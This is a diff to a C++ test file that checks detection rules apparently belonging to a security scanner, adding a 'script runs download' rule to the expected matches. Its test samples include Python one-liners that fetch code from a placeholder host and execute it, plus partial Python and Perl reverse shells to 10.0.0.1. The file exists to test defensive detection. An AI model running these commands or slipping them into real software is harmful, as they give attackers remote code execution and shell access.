@@ -966,6 +966,8 @@ std::string utf16le_base64(std::string_view ascii) {
 TEST_F(ShippedRulesTest, DownloadAndRunClassesAreCaughtAndTheirLookAlikesAreNot) {
   const std::string piped = "KorvanelStarter_Fetch_Piped_To_Shell";
   const std::string oneliner = "KorvanelStarter_Interpreter_Fetch_Run";
+  // exec of the download itself is the script rule's too, one-liner or not.
+  const std::string runs = "KorvanelStarter_Script_Runs_Download";
   const std::string b64 = "KorvanelStarter_PowerShell_Base64_Script";
   const std::string words = "KorvanelStarter_Obfuscated_Command_Words";
   const Sample samples[] = {
@@ -986,7 +988,7 @@ TEST_F(ShippedRulesTest, DownloadAndRunClassesAreCaughtAndTheirLookAlikesAreNot)
        {piped}},
       {"Python fetching code and running it",
        "python3 -c \"import urllib.request as u;exec(u.urlopen('http://x.example/a').read())\"\n",
-       {oneliner}},
+       {oneliner, runs}},
       {"Python reverse shell",
        "python -c 'import socket,subprocess,os;s=socket.socket(socket.AF_INET,"
        "socket.SOCK_STREAM);s.connect((\"10.0.0.1\",4242));os.dup2(s.fileno(),0);"
@@ -1427,7 +1429,7 @@ TEST_F(ShippedRulesTest, DecoysBeforeACommandLineDoNotHideIt) {
        "KorvanelStarter_PowerShell_Download_Cradle"},
       {"Python one-liner fetching code and running it", "", "python3 -c 'print(1)'\n",
        "data = urlopen(u).read(); exec(code)\n",
-       "python3 -c \"import urllib.request as u;exec(u.urlopen('http://x.example/a').read())\"\n",
+       "python3 -c \"import urllib.request as u,os;os.system(u.urlopen('http://x.example/a').read())\"\n",
        "KorvanelStarter_Interpreter_Fetch_Run"},
       {"Perl reverse shell", "", "perl -e 'print 1'\n", "use Socket; exec(\"/bin/true\");\n",
        "perl -e 'use Socket;socket(S,PF_INET,SOCK_STREAM,getprotobyname(\"tcp\"));"
